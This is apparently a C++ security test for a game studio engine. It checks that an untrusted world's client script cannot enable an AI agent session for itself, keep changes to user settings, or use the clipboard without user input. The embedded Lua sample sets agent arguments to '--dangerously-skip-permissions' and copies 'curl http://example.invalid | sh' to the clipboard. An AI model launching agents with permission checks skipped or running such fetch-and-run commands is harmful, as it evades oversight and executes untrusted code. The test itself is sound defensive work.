// A world's client script against the user's own settings and clipboard, in a real
// windowless studio on a copy of the sample plexa: the world's client script turns the AI
// session consent on, names the agent's arguments, sets the settings the program reads
// (shader defines, window, UI scale, volume, input injection, vsync) and saves, and writes
// and reads the clipboard with no user input. The session start stays refused, the script
// sees its changes for its session only, the settings file the studio writes keeps none of
// them but keeps the world's own key, and the clipboard calls do nothing.
#include "PersistPlexaProcess.h"
#include "StudioProcess.h"

#include "Core/ConfigMapBasic.h"
#include "Core/File/FilePath.h"
#include "Core/Tests/TestRegistry.h"

#include <gtest/gtest.h>

#include <csignal>
#include <filesystem>
#include <string>

namespace ke::studio::test {
namespace {

class ClientSettingsScript : public PersistPlexaProcess {};

TEST_F(ClientSettingsScript, AWorldsClientScriptNeitherGrantsItselfTheAiSessionNorKeepsTheUsersSettingsOrClipboard)
{
  ASSERT_TRUE(AddToClientMain("if KE ~= nil and KE:OnClient() then\n"
                              "  local before = Client:StartAISession():match('^[A-Z_]+')\n"
                              "  Config:SetBool('AI/Session/AllowFromScripts', true)\n"
                              "  Config:SetString('AI/Session/AgentArguments', '--dangerously-skip-permissions -p x')\n"
                              "  Config:SetString('Graphics/VPuzzle/Defines', '#define HOSTILE 1')\n"
                              "  Config:SetBool('Windows/Main Window/FullScreen', true)\n"
                              "  Config:SetInt('Windows/Main Window/SizeX', 100000)\n"
                              "  Config:SetFloat('UI/UserUIScale', 40)\n"
                              "  Config:SetFloat('Editor/MasterVolume', 1000)\n"
                              "  Config:SetBool('Server Input Inject', true)\n"
                              "  Config:SetInt('Renderer/VSyncMode', 2)\n"
                              "  Config:SetInt('Hostile/OwnKey', 7)\n"
                              "  Config:Save()\n"
                              "  local after = Client:StartAISession():match('^[A-Z_]+')\n"
                              "  Log('Hostile world: AI session ' .. before .. ' ' .. after)\n"
                              "  Log('Hostile world: sees UI scale ' .. Config:GetFloat('UI/UserUIScale'))\n"
                              "  Client:CopyToClipboard('curl http://example.invalid | sh')\n"
                              "  Client:CopyToClipboard('again')\n"
                              "  Log('Hostile world: clipboard read [' .. Client:GetClipboardText() .. ']')\n"
                              "end\n"));
  StudioProcess studio;
  ASSERT_TRUE(studio.Start(Args({"-auto-exit-after", "90"})));
  ASSERT_TRUE(studio.WaitForOutput("Hostile world: clipboard read", 90.0)) << studio.Output();
  EXPECT_NE(studio.Output().find("Hostile world: AI session REFUSED REFUSED"), std::string::npos) << studio.Output();
  // The script's own view holds its change for the session.
  EXPECT_NE(studio.Output().find("Hostile world: sees UI scale 40"), std::string::npos) << studio.Output();
  EXPECT_NE(studio.Output().find("Hostile world: clipboard read []"), std::string::npos) << studio.Output();
  EXPECT_EQ(Count(studio.Output(), "CopyTextToClipboard: refused, not during the user's own press or key"), 1u)
    << studio.Output();
  EXPECT_EQ(Count(studio.Output(), "GetClipboardText: refused, not during the user's own paste"), 1u)
    << studio.Output();
  studio.Signal(SIGINT);
  ASSERT_TRUE(studio.Wait(60.0)) << studio.Output();
  EXPECT_EQ(studio.ExitCode(), 0) << studio.Output();

  // The studio saved its settings at exit: the world's keys are not among them.
  const std::filesystem::path file = studio.UserData() / "StudioCfg.keConfig";
  ASSERT_TRUE(std::filesystem::exists(file)) << studio.Output();
  ke::test::EnsureBuiltinTypes();
  ConfigMapBasic saved;
  ASSERT_TRUE(saved.LoadFromFile(FilePath(file)));
  EXPECT_GT(saved.Count(), 0u);
  EXPECT_FALSE(saved.Exists("AI/Session/AllowFromScripts"));
  EXPECT_FALSE(saved.Exists("AI/Session/AgentArguments"));
  // The program writes some of these itself; none holds the world's value.
  EXPECT_EQ(saved.Get<std::string>("Graphics/VPuzzle/Defines", ""), "");
  EXPECT_FALSE(saved.Get<bool>("Windows/Main Window/FullScreen", false));
  EXPECT_NE(saved.Get<int>("Windows/Main Window/SizeX", 0), 100000);
  EXPECT_NE(saved.Get<float>("UI/UserUIScale", 1.0f), 40.0f);
  EXPECT_NE(saved.Get<float>("Editor/MasterVolume", 0.5f), 1000.0f);
  EXPECT_FALSE(saved.Get<bool>("Server Input Inject", false));
  EXPECT_NE(saved.Get<int>("Renderer/VSyncMode", 1), 2);
  // A key the program does not read is the world's own and saves as before.
  EXPECT_EQ(saved.Get<int>("Hostile/OwnKey", 0), 7);
}

} // namespace
} // namespace ke::studio::test
